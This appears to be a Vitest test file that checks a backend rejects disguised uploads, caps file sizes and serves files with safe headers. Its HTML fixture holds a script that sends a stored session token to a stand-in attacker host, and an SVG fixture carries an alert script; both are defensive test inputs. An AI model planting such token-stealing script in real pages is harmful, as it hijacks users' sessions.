// @vitest-environment node
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { beforeEach, describe, expect, it } from 'vitest';
import { openSession } from './modules/auth';
import { startDevBackend } from './server';
import { sniff } from './upload_checks';
import { useBackend } from './testing/backend_kit';

/**
 * The hooks that start and close the server are registered by this call, and the value is a proxy
 * that throws until the server runs. Read it only inside hooks and tests.
 */
const backend = useBackend({ testControls: true });
const tokens: Record<number, string> = {};

// The reset clears the sessions, so tokens from the previous test stop working and are opened
// again afterwards, in that order.
beforeEach(() => {
  backend.state.reset();
  for (const id of [1, 2])
    tokens[id] = openSession(backend.state, backend.state.memberById(id)!, 'test', 'web');
});

const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c489', 'hex');
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46]);
const WEBM = Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 0x01]);
/**
 * The brand after ftyp marks this as audio, which is why the table at the end expects the audio
 * kind alone.
 */
const M4A = Buffer.concat([Buffer.from([0, 0, 0, 0x20]), Buffer.from('ftypM4A \0\0\0\0isomiso2')]);
const PDF = Buffer.from('%PDF-1.4\n% CV\n');
const HTML = Buffer.from(
  '<!doctype html><script>fetch("//evil.example/?t="+localStorage.zuvo_token)</script>',
);
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');

type Part = { field: string; name: string; type: string; bytes: Buffer };

/**
 * The part's name and type are only claims made by the sender, free to contradict the bytes. No
 * Content-Type header is set here, because fetch must write the multipart one itself with its
 * boundary.
 */
async function upload(member: number, path: string, fields: Record<string, string>, part: Part) {
  const form = new FormData();
  for (const [k, v] of Object.entries(fields)) form.append(k, v);
  form.append(part.field, new Blob([new Uint8Array(part.bytes)], { type: part.type }), part.name);
  const res = await fetch(`${backend.url}/mobile-api${path}`, {
    method: 'POST',
    headers: { 'X-Zuvo-Token': tokens[member]! },
    body: form,
  });
  return { status: res.status, body: (await res.json()) as { success: boolean; message: string; data: any } };
}

/**
 * The three senders share one signature, so the tables below can carry them as a column and run
 * the same checks on each route.
 */
const avatar = (name: string, type: string, bytes: Buffer) =>
  upload(1, '/users/avatar.php', {}, { field: 'image', name, type, bytes });
const voice = (name: string, type: string, bytes: Buffer) =>
  upload(1, '/messages/send.php', { receiver_id: '2', duration: '3' }, { field: 'audio', name, type, bytes });
/**
 * Module routes share one path; the field r picks the one that handles the form.
 */
const cv = (name: string, type: string, bytes: Buffer) =>
  upload(1, '/route.php', { r: 'emploi/postuler', job_id: '1' }, { field: 'cv', name, type, bytes });

describe('uploaded files are what their bytes are', () => {
  it.each([
    [
      'an HTML page named as a photo',
      avatar,
      'photo.jpg',
      'image/jpeg',
      HTML,
      'Ce fichier n’est pas une image',
    ],
    [
      'an SVG with a script as a photo',
      avatar,
      'logo.svg',
      'image/svg+xml',
      SVG,
      'Ce fichier n’est pas une image',
    ],
    ['a PDF as a photo', avatar, 'photo.png', 'image/png', PDF, 'Ce fichier n’est pas une image'],
    [
      'an HTML page sent as a voice note',
      voice,
      'vocal.m4a',
      'audio/mp4',
      HTML,
      'pas un enregistrement audio',
    ],
    ['a photo sent as a voice note', voice, 'vocal.m4a', 'audio/mp4', PNG, 'pas un enregistrement audio'],
    [
      'an HTML CV named cv.pdf',
      cv,
      'cv.pdf',
      'application/pdf',
      HTML,
      'Le CV doit être un fichier PDF ou Word.',
    ],
    ['a picture as a CV', cv, 'cv.pdf', 'application/pdf', JPEG, 'Le CV doit être un fichier PDF ou Word.'],
  ])('refuses %s, keeping nothing', async (_case, send, name, type, bytes, message) => {
    const { status, body } = await send(name, type, bytes);
    expect(status).toBe(415);
    expect(body.success).toBe(false);
    // A partial match, since the voice note rows give only a fragment of the message.
    expect(body.message).toContain(message);
    // The reset restored the seeded avatar, so a photo row that stored its file in spite of the
    // refusal would show up here.
    expect(backend.state.memberById(1)!.avatar).toBe('');
  });

  it.each([
    ['a photo over 20 Mo', avatar, 'photo.png', 'image/png', PNG, 20, '20 Mo'],
    ['a voice note over 10 Mo', voice, 'vocal.m4a', 'audio/mp4', M4A, 10, '10 Mo'],
    ['a CV over 5 Mo', cv, 'cv.pdf', 'application/pdf', PDF, 5, '5 Mo'],
  ])('refuses %s', async (_case, send, name, type, head, mb, cap) => {
    // Exactly one byte over the cap. For the CV, 5 Mo is 5242880 bytes, so the 14-byte head gets
    // 5242867 bytes of filler, 5242881 in all. The genuine head leaves size as the only ground for
    // refusal, hence 413 and not 415.
    const bytes = Buffer.concat([head, Buffer.alloc(mb * 1024 * 1024 + 1 - head.length)]);
    const { status, body } = await send(name, type, bytes);
    expect(status).toBe(413);
    expect(body.message).toBe(`Fichier trop volumineux (${cap} maximum).`);
  });

  // Name and declared type both say web page, yet the stored kind must follow the PNG bytes. The
  // nosniff header stops browsers from guessing another type, and the sandbox policy keeps a
  // directly opened file from running scripts.
  it('serves a photo with the type its bytes show, never sniffed and never run as a page', async () => {
    const { body } = await avatar('page.html', 'text/html', PNG);
    expect(body.success).toBe(true);
    const served = await fetch(body.data.url as string);
    expect(served.headers.get('content-type')).toBe('image/png');
    expect(served.headers.get('x-content-type-options')).toBe('nosniff');
    expect(served.headers.get('content-security-policy')).toBe('sandbox');
    expect(Buffer.from(await served.arrayBuffer()).equals(PNG)).toBe(true);
  });

  // WebM can hold sound or video, and sniff reports both kinds. The voice note route must settle
  // on audio.
  it('serves a voice note recorded as WebM as audio, whatever type it was sent with', async () => {
    const { body } = await voice('vocal.m4a', 'text/html', WEBM);
    expect(body.success).toBe(true);
    const served = await fetch(body.data.message.media as string);
    expect(served.headers.get('content-type')).toBe('audio/webm');
    expect(served.headers.get('x-content-type-options')).toBe('nosniff');
    expect(served.headers.get('content-security-policy')).toBe('sandbox');
  });

  it('takes a PDF or Word CV', async () => {
    expect((await cv('cv.pdf', 'application/octet-stream', PDF)).body.success).toBe(true);
    // A Word file is a ZIP archive: 4 signature bytes and 26 zero bytes fill the 30-byte entry
    // header, and the entry name follows. That name tells it from other archives. This sample goes
    // straight to sniff, not through the upload route.
    const docx = Buffer.concat([
      Buffer.from('PK\x03\x04'),
      Buffer.alloc(26),
      Buffer.from('word/document.xml'),
    ]);
    expect(sniff(docx)?.kinds).toEqual(['doc']);
  });

  it.each([
    ['JPEG', JPEG, ['image']],
    ['PNG', PNG, ['image']],
    ['WebM', WEBM, ['audio', 'video']],
    ['M4A', M4A, ['audio']],
    ['PDF', PDF, ['pdf']],
    ['HTML', HTML, undefined],
    ['SVG', SVG, undefined],
  ])('reads %s from its first bytes', (_name, bytes, kinds) => {
    // Unrecognised bytes make the optional chain yield undefined, which the HTML and SVG rows
    // expect. The order of the kinds counts in this comparison.
    expect(sniff(bytes)?.kinds).toEqual(kinds);
  });
});

describe('the app page', () => {
  it('runs only scripts of its own origin', async () => {
    // A second backend is needed because the shared one was started without an app directory.
    const dir = await mkdtemp(join(tmpdir(), 'app-'));
    await writeFile(join(dir, 'index.html'), '<!doctype html><div id="root"></div>');
    const backendWithApp = await startDevBackend({ quiet: true, appDir: dir });
    try {
      // No file exists at this path, so the policy is checked on the answer given for a screen
      // address within the app.
      const page = await fetch(`${backendWithApp.url}/some/screen`);
      const csp = page.headers.get('content-security-policy') ?? '';
      // The capture stops at the semicolon, so sources of other directives are not mixed in. A
      // missing header or directive gives an empty list, and the check for 'self' then fails.
      const scripts = /script-src ([^;]*)/.exec(csp)?.[1] ?? '';
      expect(scripts.split(' ')).toContain("'self'");
      // Inline code, eval, wildcards, http or https hosts, and data or blob addresses would each
      // let in scripts from beyond the page's own origin.
      expect(scripts).not.toMatch(/'unsafe-inline'|(^| )'unsafe-eval'|\*|http|data:|blob:/);
      expect(csp).toMatch(/object-src 'none'/);
    } finally {
      // Runs even when an expectation fails, so no server stays open; the directory goes only
      // after the server using it has closed.
      await backendWithApp.close();
      await rm(dir, { recursive: true });
    }
  });
});
